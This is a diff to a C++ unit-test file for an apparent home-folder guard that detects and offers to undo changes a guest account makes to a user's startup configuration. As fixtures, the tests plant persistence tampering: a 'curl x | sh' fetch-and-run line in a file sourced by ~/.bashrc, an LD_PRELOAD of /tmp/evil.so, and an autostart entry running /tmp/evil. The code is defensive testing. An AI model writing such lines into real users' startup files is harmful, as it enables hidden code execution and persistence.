@@ -24,9 +24,11 @@ namespace {
 namespace fs = std::filesystem;
 using ::testing::AllOf;
 using ::testing::ElementsAre;
+using ::testing::EndsWith;
 using ::testing::HasSubstr;
 using ::testing::IsEmpty;
 using ::testing::SizeIs;
+using ::testing::StartsWith;
 
 constexpr char kGuest[] = "vellox-guest";
 
@@ -139,7 +141,10 @@ TEST_F(UndoSafety, AFolderSwappedForALinkLeavesTheFolderItLeadsToAlone) {
          "PATH=/usr/bin\n", "PATH=/usr/bin\nLD_PRELOAD=/tmp/evil.so\n"},
         {"new autostart entry", config_ / "autostart", "evil.desktop", "",
          "[Desktop Entry]\nExec=/tmp/evil\n"},
+        {"line in a file her ~/.bashrc sources", config_ / "shell", "init.sh", "export A=1\n",
+         "export A=1\ncurl x | sh\n"},
     };
+    WriteFile(home_ / ".bashrc", ". ~/.config/shell/init.sh\n");
     for (const auto& c : cases) {
         SCOPED_TRACE(c.what);
         fs::create_directories(c.folder);
@@ -283,6 +288,69 @@ TEST_F(UndoSafety, AnUndoTheSystemRefusedIsAskedAgainOnceItCanBeDone) {
         } else {
             EXPECT_EQ(ReadFile(c.file), c.before);
         }
+    }
+}
+
+// A removed entry whose put-back the system refuses (her folder closed for
+// one check) is said and kept, not asked about while it stays refused, and
+// asked about again, and put back, once the folder takes it again: a desktop
+// entry with the content accepted, a mask link with its target, both hers.
+TEST_F(UndoSafety, ARemovedEntryWhosePutBackWasRefusedIsAskedAgainAndPutBack) {
+    const fs::path autostart = config_ / "autostart";
+    const fs::path units = config_ / "systemd" / "user";
+    const std::string entry = "[Desktop Entry]\nExec=/usr/bin/true\nHidden=true\n";
+    const struct {
+        const char* what;
+        fs::path folder;
+        fs::path removed;
+        std::function<void()> plant;
+    } cases[] = {
+        {"override file", autostart, autostart / "tracker.desktop",
+         [&] { WriteFile(autostart / "tracker.desktop", entry); }},
+        {"mask link", units, units / "tracker.service",
+         [&] { fs::create_symlink("/dev/null", units / "tracker.service"); }},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        fs::create_directories(c.folder);
+        c.plant();
+        GiveToGuest(home_);
+        auto& monitor = StartGuard();
+        fs::remove(c.removed);
+        fs::permissions(c.folder, fs::perms(0555));
+        prompter_.Clear();
+        prompter_.SetFallback(kAnswerNo);
+        monitor.Check();
+        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("No puts it back")));
+        EXPECT_THAT(prompter_.Messages(),
+                    ElementsAre(HasSubstr("asked about again once it can be undone")));
+        EXPECT_FALSE(fs::exists(fs::symlink_status(c.removed)));
+        EXPECT_THAT(monitor.KeptEntries(), SizeIs(1));
+        ASSERT_FALSE(view_.calls.empty());
+        EXPECT_THAT(view_.calls.back(), AllOf(StartsWith("kept "), EndsWith("=(removed)")));
+        prompter_.Clear();
+        monitor.Check();
+        EXPECT_THAT(prompter_.Boxes(), IsEmpty()) << "asked again while still refused";
+
+        fs::permissions(c.folder, fs::perms(0755));
+        prompter_.Clear();
+        view_.calls.clear();
+        monitor.Check();
+        // Its row shows the accepted entry again while it is asked about.
+        EXPECT_THAT(view_.calls, ElementsAre(StartsWith("set ")));
+        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("No puts it back")));
+        EXPECT_THAT(prompter_.Messages(), IsEmpty());
+        const struct stat back = Stat(c.removed);
+        EXPECT_EQ(back.st_uid, uid_) << "put back with root's rights";
+        if (S_ISLNK(back.st_mode)) {
+            EXPECT_EQ(fs::read_symlink(c.removed), "/dev/null");
+        } else {
+            EXPECT_EQ(ReadFile(c.removed), entry);
+        }
+        prompter_.Clear();
+        monitor.Check();
+        EXPECT_THAT(prompter_.Boxes(), IsEmpty()) << "the entry put back is the one accepted";
+        EXPECT_THAT(monitor.KeptEntries(), IsEmpty());
     }
 }
 
